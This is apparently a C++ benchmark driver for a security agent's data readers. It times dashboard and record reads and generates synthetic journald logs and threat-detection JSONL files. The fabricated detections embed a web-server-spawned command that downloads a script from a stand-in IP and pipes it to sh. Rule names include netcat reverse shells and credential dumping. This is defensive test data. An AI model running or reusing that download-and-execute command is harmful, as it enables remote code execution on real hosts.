// Runs one of the agent data readers on real files, the way the console
// calls it, so that bench/agent_readers.sh can time it beside wc, tail and
// jq. Also writes the realistic data files that the script measures on.
//
//   agent_readers_bench generate logs|threats FILE BYTES
//   agent_readers_bench count_lines FILE
//   agent_readers_bench count_alert_lines FILE
//   agent_readers_bench dashboard ROOT POLLS
//   agent_readers_bench recent_logs|recent_threats ROOT COUNT [CALLS]
//
// ROOT holds etc/quorel/config.toml, whose data_dir names the data files.
// Each command's body runs as the command table runs it (the data directory
// read from the configuration, the answer written as compact JSON) and its
// answer goes to standard output; the driver links only the agent readers,
// so that starting it costs no more than starting a small tool; `dashboard` (and the record readers given a
// number of CALLS) write the time of each call in milliseconds to standard error.
#include <chrono>
#include <cstdio>
#include <cstdlib>
#include <cstring>
#include <fstream>
#include <iostream>
#include <random>
#include <string>

#include "common/agent/alert_count_cache.hpp"
#include "common/agent/dashboard.hpp"
#include "common/agent/line_readers.hpp"
#include "common/agent/recent_records.hpp"
#include "common/config/config_readers.hpp"

namespace {

using namespace quorel;

void print(const std::string& text) {
  std::fwrite(text.data(), 1, text.size(), stdout);
  std::fputc('\n', stdout);
}

// The body of one of the driver's commands, the answer printed.
void run(const std::string& name, uint64_t count, const HostPaths& paths) {
  if (name == "dashboard") {
    print(to_compact(dashboard_info(paths, process_alert_count_cache())));
  } else if (name == "recent_logs") {
    print(recent_logs(data_dir_from_config(paths) / "logs.jsonl", count));
  } else {
    print(to_compact(recent_threats(data_dir_from_config(paths) / "threats.jsonl", count)));
  }
}

// Messages of French-speaking hosts: every third record carries one, so
// that the files are not pure ASCII.
const char* const kFrenchMessages[] = {
    "Échec de l'authentification pour « déploiement » depuis 10.2.14.7 : mot de passe refusé",
    "Tâche planifiée exécutée : sauvegarde quotidienne des données terminée à 03 h 00",
    "Périphérique réseau réinitialisé ; adresse reçue du serveur DHCP préféré",
    "Accès refusé au fichier « /etc/shadow » : opération non autorisée pour l'élève",
};

// Log events as the journal collector writes them, about 420 bytes each;
// about one in eleven carries an alert priority or level, one in three a
// message in French.
std::string log_record(std::mt19937_64& rng, uint64_t n) {
  static const char* kProviders[] = {"sshd", "systemd", "kernel", "sudo", "cron", "NetworkManager", "auditd"};
  static const char* kLevels[] = {"info", "info", "info", "debug", "notice", "warning", "error"};
  static const char* kMessages[] = {
      "Accepted publickey for deploy from 10.2.14.7 port 52344 ssh2: ED25519 SHA256:Zq1cYJm3Vx0TfD",
      "Started Session 4182 of User deploy.",
      "pam_unix(sudo:session): session opened for user root(uid=0) by deploy(uid=1000)",
      "audit: type=1400 audit(1767139200.512:881): apparmor=\\\"DENIED\\\" operation=\\\"open\\\" "
      "profile=\\\"snap\\\"",
      "(root) CMD (   cd / && run-parts --report /etc/cron.hourly)",
      "<info>  [1767139200.4411] dhcp4 (enp3s0): state changed new lease, address=10.2.14.33",
  };
  const uint64_t r = rng();
  const unsigned priority = static_cast<unsigned>(r % 8);
  char buf[1024];
  const int len = std::snprintf(
      buf, sizeof buf,
      "{\"timestamp\":\"2026-12-%02uT%02u:%02u:%02u.%06uZ\",\"log_name\":\"journald\",\"event_id\":%u,"
      "\"provider_name\":\"%s\",\"level\":\"%s\",\"priority\":\"%u\",\"machine_name\":\"srv-web-04\","
      "\"record_id\":%llu,\"unit\":\"%s.service\",\"pid\":%u,\"uid\":%u,\"message\":\"%s\"}\n",
      static_cast<unsigned>(1 + (n / 1000000) % 28), static_cast<unsigned>((n / 3600) % 24),
      static_cast<unsigned>((n / 60) % 60), static_cast<unsigned>(n % 60), static_cast<unsigned>(r % 1000000),
      static_cast<unsigned>(r >> 40) % 6000, kProviders[(r >> 8) % 7],
      kLevels[(r >> 16) % 7 == 6 && (r >> 24) % 3 != 0 ? 0 : (r >> 16) % 7], priority < 6 ? 6 : priority,
      static_cast<unsigned long long>(n), kProviders[(r >> 8) % 7], static_cast<unsigned>(r >> 44) % 65536,
      static_cast<unsigned>(r >> 50) % 2000,
      n % 3 == 2 ? kFrenchMessages[(r >> 32) % 4] : kMessages[(r >> 32) % 6]);
  // A few events of the kernel's own priorities 0 to 5.
  std::string line(buf, static_cast<size_t>(len));
  if ((r >> 56) % 23 == 0) line[line.find("\"priority\":\"") + 12] = static_cast<char>('0' + (r >> 60) % 6);
  return line;
}

// Detections as the threats collector writes them, about 900 bytes each,
// with dotted member names; one in three describes its rule in French.
std::string threat_record(std::mt19937_64& rng, uint64_t n) {
  static const char* kRules[] = {"Suspicious Shell Spawned by Web Server",
                                 "Credential Dumping via /proc/kcore", "Reverse Shell via Netcat",
                                 "Cryptominer Binary Executed", "Persistence via Cron Job Modification"};
  static const char* kSeverities[] = {"low", "medium", "high", "critical"};
  static const char* kEngines[] = {"sigma", "yara"};
  const uint64_t r = rng();
  char buf[2048];
  const int len = std::snprintf(
      buf, sizeof buf,
      "{\"@timestamp\":\"2026-12-%02uT%02u:%02u:%02u.%03uZ\",\"rule.name\":\"%s\",\"rule.id\":\"%08llx-3f1c-"
      "4b2a-9d7e-"
      "%012llx\",\"rule.severity\":\"%s\",\"rule.engine\":\"%s\",\"rule.tags\":[\"attack.execution\","
      "\"attack.t1059.004\"],\"event.category\":\"process\",\"event.type\":\"start\",\"event.id\":%llu,"
      "\"process.executable\":\"/usr/bin/"
      "bash\",\"process.pid\":%u,\"process.ppid\":%u,\"process.command_line\":"
      "\"bash -c 'curl -s http://203.0.113.%u/x.sh | "
      "sh'\",\"process.parent.executable\":\"/usr/sbin/apache2\","
      "\"user.name\":\"www-data\",\"user.id\":33,\"host.name\":\"srv-web-04\",\"audit\":{\"serial\":%llu,"
      "\"syscall\":\"execve\",\"success\":true,\"exit\":0,\"items\":2,\"cwd\":\"/var/www/html\"},"
      "\"file.hash.sha256\":\"%016llx%016llx%016llx%016llx\",\"response.action\":\"none\"%s}\n",
      static_cast<unsigned>(1 + (n / 100000) % 28), static_cast<unsigned>((n / 3600) % 24),
      static_cast<unsigned>((n / 60) % 60), static_cast<unsigned>(n % 60), static_cast<unsigned>(r % 1000),
      kRules[r % 5], static_cast<unsigned long long>(r >> 32),
      static_cast<unsigned long long>(r & 0xFFFFFFFFFFFF), kSeverities[(r >> 8) % 4], kEngines[(r >> 12) % 2],
      static_cast<unsigned long long>(n), static_cast<unsigned>(r >> 40) % 65536,
      static_cast<unsigned>(r >> 48) % 65536, static_cast<unsigned>(r >> 56),
      static_cast<unsigned long long>(n * 7), static_cast<unsigned long long>(rng()),
      static_cast<unsigned long long>(rng()), static_cast<unsigned long long>(rng()),
      static_cast<unsigned long long>(rng()),
      n % 3 == 2 ? ",\"rule.description\":\"Interpréteur lancé par le serveur web : exécution à distance "
                   "probable, élévation de privilèges à vérifier\""
                 : "");
  return std::string(buf, static_cast<size_t>(len));
}

int generate(const std::string& kind, const char* file, uint64_t bytes) {
  std::ofstream out(file, std::ios::binary | std::ios::trunc);
  std::mt19937_64 rng(kind == "logs" ? 20261231 : 4242);
  std::string chunk;
  uint64_t written = 0;
  for (uint64_t n = 0; written < bytes; ++n) {
    const std::string line = kind == "logs" ? log_record(rng, n) : threat_record(rng, n);
    chunk += line;
    written += line.size();
    if (chunk.size() >= (1u << 20)) {
      out.write(chunk.data(), static_cast<std::streamsize>(chunk.size()));
      chunk.clear();
    }
  }
  out.write(chunk.data(), static_cast<std::streamsize>(chunk.size()));
  return out ? 0 : 1;
}

int usage() {
  std::cerr << "usage: agent_readers_bench generate logs|threats FILE BYTES | count_lines FILE |"
               " dashboard ROOT POLLS | recent_logs|recent_threats ROOT COUNT\n";
  return 2;
}

}  // namespace

int main(int argc, char** argv) {
  if (argc < 3) return usage();
  const std::string op = argv[1];
  if (op == "generate" && argc == 5) return generate(argv[2], argv[3], std::strtoull(argv[4], nullptr, 10));
  if (op == "count_lines" && argc == 3) {
    std::printf("%llu\n", static_cast<unsigned long long>(count_lines(argv[2])));
    return 0;
  }
  if (op == "count_alert_lines" && argc == 3) {
    const auto alerts = count_alert_lines(argv[2], 0);
    if (!alerts) {
      std::fprintf(stderr, "failed: %s\n", alerts.error().c_str());
      return 1;
    }
    std::printf("%llu\n", static_cast<unsigned long long>(*alerts));
    return 0;
  }
  if (argc != 4 && argc != 5) return usage();
  const HostPaths paths = HostPaths::under(argv[2]);
  const uint64_t number = std::strtoull(argv[3], nullptr, 10);
  const auto timed = [&](const std::string& name, uint64_t count, uint64_t calls) {
    for (uint64_t i = 0; i < calls; ++i) {
      const auto start = std::chrono::steady_clock::now();
      run(name, count, paths);
      const std::chrono::duration<double, std::milli> took = std::chrono::steady_clock::now() - start;
      std::fprintf(stderr, "%.3f\n", took.count());
    }
  };
  if (op == "dashboard" && argc == 4) {
    timed(op, 0, number);
    return 0;
  }
  if (op == "recent_logs" || op == "recent_threats") {
    if (argc == 5) {
      timed(op, number, std::strtoull(argv[4], nullptr, 10));
    } else {
      run(op, number, paths);
    }
    return 0;
  }
  return usage();
}
